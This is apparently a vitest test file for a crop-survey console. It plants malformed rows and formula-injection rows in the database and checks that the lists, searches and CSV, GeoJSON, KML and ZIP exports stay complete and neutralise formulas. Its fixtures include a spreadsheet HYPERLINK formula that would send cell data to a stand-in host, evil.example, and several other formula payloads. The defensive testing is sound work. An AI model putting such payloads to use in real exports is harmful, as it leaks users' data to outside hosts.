// Rows an old database may hold, planted straight into the tables: every console page and every
// export still answers 200, complete and well-formed, and no text cell is a live formula.
import { createHash, randomUUID } from 'node:crypto';
import type { LightMyRequestResponse } from 'fastify';
import { parse as parseCsv } from 'csv-parse/sync';
import { XMLParser, XMLValidator } from 'fast-xml-parser';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { consoleDb } from '../src/db/consoleMigrations';
import { searchTextsOf } from '../src/db/searchText';
import { CSV_COLUMNS } from '../src/console/exports/columns';
import { addAccount, consoleServer, unzip, type ConsoleTestServer } from './consoleSupport';
import { entryPayload, jpegOf } from './fixtures';
import { engines } from './harness';

const API = '/survey/console/api';
const HYPERLINK = '=HYPERLINK("http://evil.example/?d="&B2,"Open")';
const CR_FORMULA = '\r=1+1';
const FORMULA_START = /^[=+\-@\t\r]/;
const NUMBER_COLUMNS = new Set(['latitude', 'longitude', 'accuracy_m', 'area_acres', 'photos']);
const KNOWN_MEMBERS = Object.keys(entryPayload());

/** A phone's body as text, with `extra` text spliced in as one more member. */
function bodyWith(payload: Record<string, unknown>, extra?: string): string {
  const text = JSON.stringify(payload);
  return extra === undefined ? text : `${text.slice(0, -1)},"extra":${extra}}`;
}

interface Planted {
  name: string;
  body: (id: string) => string;
  damaged: boolean;
  /** Columns beside the body, as an old database may hold them. */
  columns?: { crop?: string; lat?: number; lon?: number; area_acres?: number | null };
  /** What the API shows as notes and typed crop. */
  notes?: string;
  crop_other?: string;
}

const withId = (id: string, overrides: Record<string, unknown> = {}) =>
  entryPayload({ client_entry_id: id, ...overrides });

const PLANTED: Planted[] = [
  {
    name: 'arrays 1 001 deep',
    body: (id) => bodyWith(withId(id), '['.repeat(1001) + ']'.repeat(1001)),
    damaged: true,
  },
  {
    name: 'objects 5 000 deep',
    body: (id) => bodyWith(withId(id), '{"a":'.repeat(5000) + '1' + '}'.repeat(5000)),
    damaged: true,
  },
  { name: 'malformed', body: (id) => `{"client_entry_id":"${id}","notes":"cut off`, damaged: true },
  { name: 'an array', body: (id) => `["${id}",1,2]`, damaged: true },
  {
    name: 'NUL and a half surrogate pair in notes',
    body: (id) =>
      JSON.stringify(withId(id, { notes: 'x' })).replace('"notes":"x"', '"notes":"a\\u0000b\\ud800c"'),
    damaged: false,
    notes: 'a\u0000b\uFFFDc',
  },
  {
    name: 'members of the wrong type',
    body: (id) => {
      const { location: _gone, ...rest } = withId(id, {
        notes: 42,
        boundary: 'POLYGON((1 2))',
        crop_other: { nested: true },
        photo_ids: 'not a list',
      });
      return JSON.stringify(rest);
    },
    damaged: false,
    notes: '',
    crop_other: '',
  },
  {
    name: 'a boundary with a corner that is not two numbers',
    body: (id) =>
      JSON.stringify(
        withId(id, {
          boundary: {
            type: 'Polygon',
            coordinates: [
              [
                [74.35, 31.52],
                [74.351, '31.52'],
                [74.35, 31.521],
                [74.35, 31.52],
              ],
            ],
          },
        }),
      ),
    damaged: false,
  },
  {
    name: 'brackets inside a note are text, not depth',
    body: (id) => JSON.stringify(withId(id, { notes: '['.repeat(5000) })),
    damaged: false,
    notes: '['.repeat(5000),
  },
  {
    name: 'formula text in notes, west of Greenwich',
    body: (id) => JSON.stringify(withId(id, { notes: HYPERLINK })),
    damaged: false,
    columns: { lat: -33.45, lon: -70.5, area_acres: 1.5 },
    notes: HYPERLINK,
  },
  {
    name: 'a typed crop that is a formula after a CR',
    body: (id) => JSON.stringify(withId(id, { crop: 'other', crop_other: CR_FORMULA, notes: '@SUM(A1)' })),
    damaged: false,
    columns: { crop: 'other' },
    notes: '@SUM(A1)',
    crop_other: CR_FORMULA,
  },
  {
    name: 'a crop column that is a formula',
    body: (id) => JSON.stringify(withId(id, { notes: '\t-1+2' })),
    damaged: false,
    columns: { crop: '+1+1' },
    notes: '\t-1+2',
  },
];

describe.each(engines())('console over planted rows on $name', (engine) => {
  let s: ConsoleTestServer;
  let cookie: string;
  let device: { identityId: string; name: string };
  const ids = new Map<string, string>();
  const bodies = new Map<string, string>();
  const byName = (name: string) => ids.get(name)!;
  const conflictBody = '[' + '{"a":['.repeat(3000) + ']}'.repeat(3000) + ']';
  const photo = jpegOf(1800);

  beforeAll(async () => {
    s = await consoleServer(engine);
    await addAccount(s);
    device = await s.register();
    const db = consoleDb(s.database);
    for (const [i, row] of PLANTED.entries()) {
      const id = randomUUID();
      ids.set(row.name, id);
      bodies.set(id, row.body(id));
      await db
        .insertInto('entries')
        .values({
          identity_id: device.identityId,
          client_entry_id: id,
          body: bodies.get(id)!,
          body_sha256: createHash('sha256').update(bodies.get(id)!).digest('hex'),
          photo_ids: '[]',
          received_at: new Date(Date.UTC(2025, 2, 1, 9, i)).toISOString(),
          observed_at: new Date(Date.UTC(2025, 1, 27, 9, 60 - i)).toISOString(),
          crop: row.columns?.crop ?? 'wheat',
          crop_status: i % 2 ? 'growing' : 'harvested',
          water_source: i % 3 ? 'canal' : 'barani',
          capture_method: 'pin',
          lat: row.columns?.lat ?? 31.52 + i / 1000,
          lon: row.columns?.lon ?? 74.35,
          area_acres: row.columns?.area_acres ?? (i % 2 ? null : i),
          app_version: 'kirvo-0.6.3',
          // As the search migration fills them for rows stored before it.
          ...searchTextsOf(bodies.get(id)!),
        })
        .execute();
    }
    const deep = byName('objects 5 000 deep');
    await db
      .insertInto('photos')
      .values({
        identity_id: device.identityId,
        client_entry_id: deep,
        client_photo_id: randomUUID(),
        bytes: photo,
        size: photo.byteLength,
        sha256: createHash('sha256').update(photo).digest('hex'),
        received_at: '2025-03-01T10:00:00.000Z',
      })
      .execute();
    // And the count the photo writes keep beside the survey.
    await db
      .updateTable('entries')
      .set({ photo_count: 1 })
      .where('identity_id', '=', device.identityId)
      .where('client_entry_id', '=', deep)
      .execute();
    await db
      .insertInto('entry_conflicts')
      .values({
        id: randomUUID(),
        identity_id: device.identityId,
        client_entry_id: deep,
        body: conflictBody,
        body_sha256: createHash('sha256').update(conflictBody).digest('hex'),
        received_at: '2025-03-01T10:05:00.000Z',
      })
      .execute();
    await db
      .insertInto('console_devices')
      .values({ identity_id: device.identityId, label: CR_FORMULA, blocked_at: null })
      .execute();
    await db
      .insertInto('console_reviews')
      .values({
        identity_id: device.identityId,
        client_entry_id: byName('formula text in notes, west of Greenwich'),
        mark: 'needs_check',
        comment: HYPERLINK,
        reviewer: 'ayesha',
        reviewed_at: '2025-03-02T08:00:00.000Z',
      })
      .execute();
    await db
      .insertInto('deletion_requests')
      .values({
        id: randomUUID(),
        identity_id: device.identityId,
        requested_at: '2025-03-02T09:00:00.000Z',
        entries_removed: 0,
        photos_removed: 0,
      })
      .execute();
    cookie = await s.login();
  });
  afterAll(async () => s?.close());

  const all = () => [...ids.values()].sort();

  function checkList(r: LightMyRequestResponse) {
    const page = r.json() as { total: number; surveys: Record<string, unknown>[] };
    expect(page.total).toBe(PLANTED.length);
    expect(page.surveys.map((v) => v.client_entry_id).sort()).toEqual(all());
    for (const row of PLANTED) {
      const v = page.surveys.find((x) => x.client_entry_id === byName(row.name))!;
      expect(v.damaged, row.name).toBe(row.damaged);
      // The checked columns show whatever the body holds.
      expect(v.crop, row.name).toBe(row.columns?.crop ?? 'wheat');
      expect(typeof v.lat).toBe('number');
      if (row.notes !== undefined) expect(v.notes, row.name).toBe(row.notes);
      if (row.damaged) expect([v.notes, v.crop_other, v.boundary, v.stage]).toEqual(['', '', null, null]);
    }
  }

  function csvRecords(bytes: Buffer): Record<string, string>[] {
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // Refuses a row of another width, so a CR that split a row fails here.
    const [header, ...rows] = parseCsv(bytes, { bom: true }) as string[][];
    expect(header).toEqual([...CSV_COLUMNS]);
    return rows.map((row) => Object.fromEntries(header.map((column, i) => [column, row[i]])));
  }

  function checkCsv(bytes: Buffer) {
    const records = csvRecords(bytes);
    expect(records.map((r) => r.client_entry_id).sort()).toEqual(all());
    for (const record of records) {
      for (const [column, value] of Object.entries(record)) {
        if (NUMBER_COLUMNS.has(column)) {
          if (value !== '') expect(String(Number(value)), column).toBe(value);
        } else expect(value, `${column} of ${record.client_entry_id}`).not.toMatch(FORMULA_START);
      }
    }
    const one = (name: string) => records.find((r) => r.client_entry_id === byName(name))!;
    const west = one('formula text in notes, west of Greenwich');
    expect([west.notes, west.review_comment, west.device_label]).toEqual([
      `'${HYPERLINK}`,
      `'${HYPERLINK}`,
      `'${CR_FORMULA}`,
    ]);
    expect([west.latitude, west.longitude, west.area_acres]).toEqual(['-33.45', '-70.5', '1.5']);
    const typed = one('a typed crop that is a formula after a CR');
    expect([typed.crop_other, typed.notes]).toEqual([`'${CR_FORMULA}`, "'@SUM(A1)"]);
    expect([
      one('a crop column that is a formula').crop,
      one('a crop column that is a formula').notes,
    ]).toEqual(["'+1+1", "'\t-1+2"]);
    // The CR is inside quotes in the file itself.
    expect(bytes.toString('utf8')).toContain(`"'${CR_FORMULA}"`);
  }

  function checkGeojson(r: LightMyRequestResponse) {
    const collection = JSON.parse(r.body) as {
      type: string;
      features: { geometry: { type: string; coordinates: unknown }; properties: Record<string, unknown> }[];
    };
    expect(collection.type).toBe('FeatureCollection');
    expect(collection.features.map((f) => f.properties.client_entry_id).sort()).toEqual(all());
    const keys = Object.keys(collection.features[0].properties);
    for (const f of collection.features) {
      // A fixed list of properties: nothing of a body's own members comes along.
      expect(Object.keys(f.properties)).toEqual(keys);
      const row = PLANTED.find((p) => byName(p.name) === f.properties.client_entry_id)!;
      expect(f.properties.damaged).toBe(row.damaged);
      if (row.notes !== undefined) expect(f.properties.notes).toBe(row.notes);
    }
    expect(keys).not.toContain('extra');
    const odd = collection.features.find(
      (f) => f.properties.client_entry_id === byName('a boundary with a corner that is not two numbers'),
    )!;
    expect(odd.geometry.type).toBe('Point');
  }

  function checkKml(text: string) {
    expect(XMLValidator.validate(text)).toBe(true);
    const doc = new XMLParser({
      ignoreAttributes: false,
      isArray: (name) => ['Placemark', 'Data'].includes(name),
    }).parse(text);
    const marks = doc.kml.Document.Placemark as {
      ExtendedData: { Data: { '@_name': string; value: unknown }[] };
    }[];
    const idsIn = marks.map((m) => m.ExtendedData.Data.find((d) => d['@_name'] === 'client_entry_id')!.value);
    expect(idsIn.map(String).sort()).toEqual(all());
    expect(text).not.toContain('\u0000');
  }

  // Every read a coordinator can make, each checked for its own form.
  const SORTS = ['received', 'observed', 'area', 'crop', 'status', 'water', 'device'];
  const READS: [string, string, (r: LightMyRequestResponse) => void | Promise<void>][] = [
    ...SORTS.flatMap((sort) =>
      ['asc', 'desc'].map(
        (dir) =>
          [`surveys by ${sort} ${dir}`, `/surveys?sort=${sort}&dir=${dir}&limit=100`, checkList] as [
            string,
            string,
            typeof checkList,
          ],
      ),
    ),
    [
      'map',
      '/map',
      (r) => {
        const { features } = r.json() as { features: unknown[][] };
        expect(features.map((f) => f[1]).sort()).toEqual(all());
      },
    ],
    [
      'devices',
      '/devices',
      (r) => {
        const { devices } = r.json() as { devices: { label: string; surveys: number }[] };
        expect(devices.map((d) => [d.label, d.surveys])).toEqual([[CR_FORMULA, PLANTED.length]]);
      },
    ],
    [
      'deletions',
      '/deletions',
      // The log keeps the reference, the time and the counts: no label, formula or not.
      (r) =>
        expect((r.json() as { requests: Record<string, unknown>[] }).requests).toEqual([
          {
            id: expect.any(String),
            requested_at: '2025-03-02T09:00:00.000Z',
            entries_removed: 0,
            photos_removed: 0,
          },
        ]),
    ],
    ['CSV', '/export/csv', (r) => checkCsv(r.rawPayload)],
    ['GeoJSON', '/export/geojson', checkGeojson],
    ['KML', '/export/kml', (r) => checkKml(r.body)],
    [
      'ZIP',
      '/export/zip',
      async (r) => {
        const files = await unzip(r.rawPayload);
        checkCsv(files.get('surveys.csv')!);
        const photos = [...files.keys()].filter((name) => name.endsWith('.jpg'));
        expect(photos).toHaveLength(1);
        expect(photos[0].startsWith(`${byName('objects 5 000 deep')}/`)).toBe(true);
        expect(files.get(photos[0])).toEqual(Buffer.from(photo));
      },
    ],
  ];

  // Free text, matched in the searched columns only: no body is read, so none can fail it.
  const SEARCHES = ['HYPERLINK', '=1', '%', '@sum', 'nothing like this'];
  const hitsOf = (q: string) =>
    PLANTED.filter((p) => {
      const { notes, crop_other } = searchTextsOf(bodies.get(byName(p.name))!);
      return `${notes}\n${crop_other}`.toLowerCase().includes(q.toLowerCase());
    })
      .map((p) => byName(p.name))
      .sort();
  READS.push(
    ...SEARCHES.flatMap((q): (typeof READS)[number][] => {
      const query = `q=${encodeURIComponent(q)}`;
      return [
        [
          `surveys searched for ${q}`,
          `/surveys?${query}&limit=100`,
          (r) => {
            const page = r.json() as { total: number; surveys: { client_entry_id: string }[] };
            expect(page.surveys.map((v) => v.client_entry_id).sort()).toEqual(hitsOf(q));
            expect(page.total).toBe(hitsOf(q).length);
          },
        ],
        [
          `the map searched for ${q}`,
          `/map?${query}`,
          (r) => {
            const { features } = r.json() as { features: unknown[][] };
            expect(features.map((f) => f[1]).sort()).toEqual(hitsOf(q));
          },
        ],
        [
          `CSV searched for ${q}`,
          `/export/csv?${query}`,
          (r) =>
            expect(
              csvRecords(r.rawPayload)
                .map((x) => x.client_entry_id)
                .sort(),
            ).toEqual(hitsOf(q)),
        ],
      ];
    }),
  );

  it.each(READS)('%s answers 200, whole and well-formed', async (_name, path, check) => {
    const r = await s.get(API + path, cookie);
    expect(r.statusCode, r.body.slice(0, 200)).toBe(200);
    await check(r);
  });

  it.each(PLANTED.map((p) => [p.name, p] as const))(
    'shows the survey with %s, its raw text as stored and only known members',
    async (_name, row) => {
      const id = byName(row.name);
      const r = await s.get(`${API}/surveys/${device.identityId}/${id}`, cookie);
      expect(r.statusCode, r.body.slice(0, 200)).toBe(200);
      const one = r.json() as Record<string, unknown> & { payload: Record<string, unknown> };
      expect(one.damaged).toBe(row.damaged);
      expect(one.raw).toBe(bodies.get(id));
      for (const key of Object.keys(one.payload)) expect(KNOWN_MEMBERS).toContain(key);
      if (row.damaged) expect(one.payload).toEqual({});
      if (row.notes !== undefined) expect(one.notes).toBe(row.notes);
      if (row.crop_other !== undefined) expect(one.crop_other).toBe(row.crop_other);
    },
  );

  it('keeps the columns of a damaged survey, its photos and its conflicts as text', async () => {
    const id = byName('objects 5 000 deep');
    const one = (await s.get(`${API}/surveys/${device.identityId}/${id}`, cookie)).json();
    expect(one).toMatchObject({
      crop: 'wheat',
      crop_en: 'Wheat',
      crop_status: 'growing',
      capture_method: 'pin',
      photos: 1,
      area_acres: null,
    });
    expect(one.photo_list).toHaveLength(1);
    expect(one.conflicts.map((c: { body: unknown }) => c.body)).toEqual([conflictBody]);
  });

  it('reads members of the wrong type as absent, not as their text', async () => {
    const id = byName('members of the wrong type');
    const one = (await s.get(`${API}/surveys/${device.identityId}/${id}`, cookie)).json();
    expect(one.payload).not.toHaveProperty('location');
    expect(one.payload).not.toHaveProperty('boundary');
    expect(one.payload).not.toHaveProperty('photo_ids');
    expect(one.boundary).toBeNull();
    expect(one.payload.crop_status).toBe('growing');
  });
});
